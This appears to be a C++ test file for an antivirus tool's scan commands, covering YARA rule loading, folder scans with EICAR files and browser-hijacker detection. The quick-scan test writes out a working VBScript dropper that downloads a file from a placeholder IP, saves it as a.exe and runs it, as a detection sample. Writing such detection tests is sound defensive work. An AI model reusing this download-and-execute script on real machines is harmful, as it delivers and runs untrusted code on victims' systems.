// The threat commands end to end through velk-invoke, one call per child
// process, on this machine (no PowerShell, no Defender).
#include <gtest/gtest.h>

#include <chrono>
#include <set>
#include <string>
#include <vector>

#include "velk/base/json/parse.h"
#include "velk/base/json/value.h"
#include "velk/testing/child_process.h"
#include "velk/testing/files.h"
#include "velk/testing/invoke_fixture.h"
#include "velk/testing/samples.h"
#include "velk/testing/temp_dir.h"

namespace {

namespace fs = std::filesystem;
using velk::json::Value;

// Runs each command in a child process whose home, data and program folders lie below the test's
// temporary folder, so the scans see only what a test puts there. Files stay between calls of one
// test while process state does not.
class ThreatCommands : public velk::testing::InvokeTest {
 protected:
  // A home, LOCALAPPDATA and TEMP of its own below the temporary folder.
  std::vector<std::string> child_environment() const override {
    // Repeated for each child, which is harmless because an existing folder is not an error.
    fs::create_directories(tmp.path() / "temp");  // the scan extensions' scratch folders
    // APPDATA, TMP and TMPDIR are removed and not set again, so no inherited value can lead the
    // child to folders outside the test.
    std::vector<std::string> env = velk::testing::environment_without(
        {"LOCALAPPDATA=", "APPDATA=", "HOME=", "USERPROFILE=", "TEMP=", "TMP=", "TMPDIR=", "ProgramFiles="});
    env.push_back("HOME=" + home().string());
    env.push_back("USERPROFILE=" + home().string());
    env.push_back("LOCALAPPDATA=" + (tmp.path() / "local").string());
    env.push_back("TEMP=" + (tmp.path() / "temp").string());
    env.push_back("ProgramFiles=" + (tmp.path() / "pf").string());
    return env;
  }
  // Runs `program` in that environment and returns what it printed.
  std::string invoke(const std::vector<std::string>& args, const fs::path& program = VELK_INVOKE_PATH) const {
    velk::testing::ChildStart start = invoke_start(args);
    // Replaces only the program; the arguments and environment stay as invoke_start made them.
    start.program = program;
    return run(start);
  }
  // The resolved value of one answer.
  Value resolved(const std::vector<std::string>& args, const fs::path& program = VELK_INVOKE_PATH) {
    const std::string out = invoke(args, program);
    auto v = velk::json::parse(out);
    // EXPECT is used because ASSERT cannot return from a function with a result. The raw output
    // goes into the message, and the caller gets an empty Value.
    EXPECT_TRUE(v.ok()) << out;
    if (!v.ok()) return Value();
    const Value* r = v->find("resolved");
    EXPECT_NE(r, nullptr) << out;
    return r ? *r : Value();
  }
  fs::path home() const { return tmp.path() / "home"; }
};

TEST_F(ThreatCommands, DeepScanOfMissingPathAndWithoutPath) {
  const Value r = resolved({"threat_deep_scan", R"({"path":"/no/such"})"});
  EXPECT_TRUE(r.find("hits")->as_array().empty());
  EXPECT_EQ(r.find("summary")->as_string(), "Path not found: /no/such");
  EXPECT_EQ(r.find("serviceCoreUnknowns")->as_uint(), 0u);
  // The count of unknowns above is 0 and yet the result is marked incomplete, so that zero must
  // not be read as a finished check.
  EXPECT_TRUE(r.find("serviceCoreIncomplete")->as_bool());
  EXPECT_EQ(r.find("methodology")->as_string(), "VELK finds and removes harmful software.");

  // A missing path must be refused with a message that names it, and without a resolved value.
  const std::string refused = invoke({"threat_deep_scan", "{}"});
  EXPECT_EQ(refused.find("\"resolved\""), std::string::npos) << refused;
  EXPECT_NE(refused.find("path"), std::string::npos) << refused;
}

// The shipped rule files name what they look for, yet they are the
// product's own files: a check of one of them finds nothing.
TEST_F(ThreatCommands, DeepScanLeavesTheShippedRuleFilesAlone) {
  const Value status = resolved({"threat_engine_status", "{}"});
  // Takes the folder from the status answer, so the test follows wherever the rules are installed.
  const std::string note = (fs::path(status.find("rulesPath")->as_string()) / "ransomware.yar").string();
  const Value r = resolved({"threat_deep_scan", "{\"path\":\"" + note + "\"}"});
  EXPECT_TRUE(r.find("hits")->as_array().empty()) << r.find("summary")->as_string();
  // rfind with position 0 and result 0 is a test for the beginning of the text; whatever follows
  // the file count is left open.
  EXPECT_EQ(r.find("summary")->as_string().rfind("VELK did not find harmful software in this check. Checked 1 files.", 0),
            0u);
}

// A chosen folder is read file by file: the test file is found whatever its
// name, extension or none, beside rule files of the user's own.
TEST_F(ThreatCommands, DeepScanOfAChosenFolderFindsTheTestFileInEveryFile) {
  const fs::path folder = tmp.path() / "chosen";
  // Sets make the order of the hits irrelevant and fold several hits on one file into a single
  // name.
  std::set<std::string> names;
  for (const char* name : {"eicar.com", "eicar.exe", "eicar.dll", "eicar.scr", "eicar.sys", "eicar.txt", "eicar.bat",
                           "eicar.cmd", "eicar.ps1", "eicar.vbs", "eicar.js", "eicar.hta", "eicar.lnk", "eicar"}) {
    velk::testing::write_file(folder / name, velk::testing::eicar());
    names.insert(name);
  }
  // Adds a file that is checked but must not be reported: 14 test files and this one make the 15
  // in the summary, while a hit on it would put an extra name into the found set.
  velk::testing::write_file(folder / "rules" / "mine.yar", "rule Mine { strings: $a = \"mine\" condition: $a }");
  const Value r = resolved({"threat_deep_scan", "{\"path\":\"" + folder.string() + "\"}"});
  std::set<std::string> found;
  for (const Value& hit : r.find("hits")->as_array()) found.insert(fs::path(hit.find("path")->as_string()).filename().string());
  EXPECT_EQ(found, names) << r.find("summary")->as_string();
  EXPECT_NE(r.find("summary")->as_string().find(" Checked 15 files."), std::string::npos) << r.find("summary")->as_string();
}

TEST_F(ThreatCommands, EngineStatusReportsTheShippedRulesCompiled) {
  const Value r = resolved({"threat_engine_status", "{}"});
  ASSERT_TRUE(r.is_object());
  // The exact count makes a member added to or removed from the status show up here.
  EXPECT_EQ(r.as_object().size(), 6u);
  EXPECT_TRUE(r.find("rulesCompiled")->as_bool());
  // Only a lower bound, so rules can be added without changing the test.
  EXPECT_GE(r.find("ruleCount")->as_uint(), 20u);
  EXPECT_EQ(r.find("note")->as_string(), "VELK finds and removes harmful software.");
}

// A program folder of its own (velk-invoke linked into it) whose yara-rules
// folder is the rules folder.
TEST_F(ThreatCommands, EngineStatusWithOneRuleAndWithABrokenOne) {
  const fs::path bin = tmp.path() / "bin";
  fs::create_directories(bin);
  std::error_code ec;
  // A hard link avoids copying the program, but it cannot cross file systems, so a copy is the
  // fallback. The copy overwrites ec, and the check below then judges whichever step ran last.
  fs::create_hard_link(VELK_INVOKE_PATH, bin / "velk-invoke", ec);
  if (ec) fs::copy_file(VELK_INVOKE_PATH, bin / "velk-invoke", ec);
  ASSERT_FALSE(ec) << ec.message();
  velk::testing::write_file(bin / "yara-rules" / "one.yar", "rule One { strings: $a = \"velk-one\" condition: $a }");
  // Starts the linked program and not the usual one, because the rules are looked up beside the
  // running program; the rulesPath check below confirms this.
  Value r = resolved({"threat_engine_status", "{}"}, bin / "velk-invoke");
  EXPECT_TRUE(r.find("rulesCompiled")->as_bool());
  EXPECT_EQ(r.find("ruleCount")->as_uint(), 1u);
  EXPECT_EQ(r.find("note")->as_string(), "VELK finds and removes harmful software.");
  EXPECT_EQ(r.find("rulesPath")->as_string(), (bin / "yara-rules").string());

  // The good rule file stays in place, yet the count drops from 1 to 0: one file that does not
  // compile makes the whole set unusable. The next call is a new process and so reads the folder
  // again.
  velk::testing::write_file(bin / "yara-rules" / "two.yar", "rule { broken");
  r = resolved({"threat_engine_status", "{}"}, bin / "velk-invoke");
  EXPECT_FALSE(r.find("rulesCompiled")->as_bool());
  EXPECT_EQ(r.find("ruleCount")->as_uint(), 0u);
  EXPECT_EQ(r.find("note")->as_string(), "VELK could not check for harmful software.");
}

TEST_F(ThreatCommands, QuickScanFindsADropperInDownloads) {
  // The script fetches a file, saves it through a stream and runs it; the dropper rule is expected
  // to match this combination.
  velk::testing::write_file(home() / "Downloads" / "invoice.vbs",
                            "Set h = CreateObject(\"MSXML2.XMLHTTP\")\nh.Open \"GET\", \"http://198.51.100.7/a\", False\n"
                            "h.Send\nSet s = CreateObject(\"ADODB.Stream\")\ns.Write h.responseBody\n"
                            "s.SaveToFile \"a.exe\", 2\nCreateObject(\"WScript.Shell\").Run \"a.exe\"\n");
  // A plain text file in the same folder is not counted: the summary below says one file was
  // checked although Downloads holds two.
  velk::testing::write_file(home() / "Downloads" / "notes.txt", "nothing");
  Value r = resolved({"threat_quick_scan", "{}"});
  ASSERT_EQ(r.find("hits")->as_array().size(), 1u);
  EXPECT_EQ(r.find("hits")->as_array()[0].find("id")->as_string(), "yara-1");
  EXPECT_EQ(r.find("hits")->as_array()[0].find("rule")->as_string(), "VELK_VBScript_Dropper");
  EXPECT_EQ(r.find("summary")->as_string(),
            "VELK found 1 item(s) to review. On-demand protection could not be found, so that check was skipped. "
            "Checked 1 files.");

  // Chrome's preferences naming a search hijacker add a browser hit.
  velk::testing::write_file(tmp.path() / "local" / "Google" / "Chrome" / "User Data" / "Default" / "Preferences",
                            R"({"default_search_provider":{"keyword":"CONDUIT"}})");
  // The script is still in Downloads, so the second scan must give the earlier hit again and add
  // the browser hit after it.
  r = resolved({"threat_quick_scan", "{}"});
  const auto& hits = r.find("hits")->as_array();
  ASSERT_EQ(hits.size(), 2u);
  EXPECT_EQ(hits[1].find("id")->as_string(), "browser-1");
  // The preferences hold the word in capitals and the detail shows it in small letters, so the
  // comparison ignores case.
  EXPECT_EQ(hits[1].find("detail")->as_string(),
            "Browser Preferences mention 'conduit'. Likely search/hijack remnant \u2014 review extensions and default "
            "search.");
}

TEST_F(ThreatCommands, ProtectionHistoryWithoutPowerShell) {
  // When the history cannot be read, the command still answers with a record: no events, a note
  // with the reason and the time of the attempt.
  const Value r = resolved({"threat_xprotect_history", "{}"});
  EXPECT_TRUE(r.find("events")->as_array().empty());
  EXPECT_EQ(r.find("note")->as_string(), "Could not read protection history.");
  EXPECT_FALSE(r.find("scannedAt")->as_string().empty());
}

}  // namespace
